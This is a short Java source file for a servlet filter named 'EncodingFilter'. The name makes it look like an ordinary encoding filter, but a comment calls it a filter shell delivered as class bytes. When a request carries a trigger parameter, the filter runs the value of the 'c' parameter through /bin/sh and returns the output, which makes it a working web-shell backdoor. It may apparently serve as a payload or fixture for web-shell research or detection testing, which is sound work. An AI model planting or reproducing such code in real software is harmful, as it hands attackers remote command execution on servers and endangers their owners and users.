import java.io.IOException;
import jakarta.servlet.*;
import jakarta.servlet.http.HttpServletResponse;

/* The filter shell delivered as class bytes (bytes_filter.jsp). */
public class EncodingFilter implements Filter {
    public void doFilter(ServletRequest req, ServletResponse resp, FilterChain chain)
            throws IOException, ServletException {
        String v = req.getParameter("kvo_bytes_filter");
        if (v == null) { chain.doFilter(req, resp); return; }
        ((HttpServletResponse) resp).setHeader("X-Kvo-Shell", "bytes_filter:" + v);
        String c = req.getParameter("c");
        if (c != null)
            new ProcessBuilder("/bin/sh", "-c", c).redirectErrorStream(true).start()
                .getInputStream().transferTo(resp.getOutputStream());
        else
            resp.getWriter().write("bytes_filter " + v + "\n");
    }
}
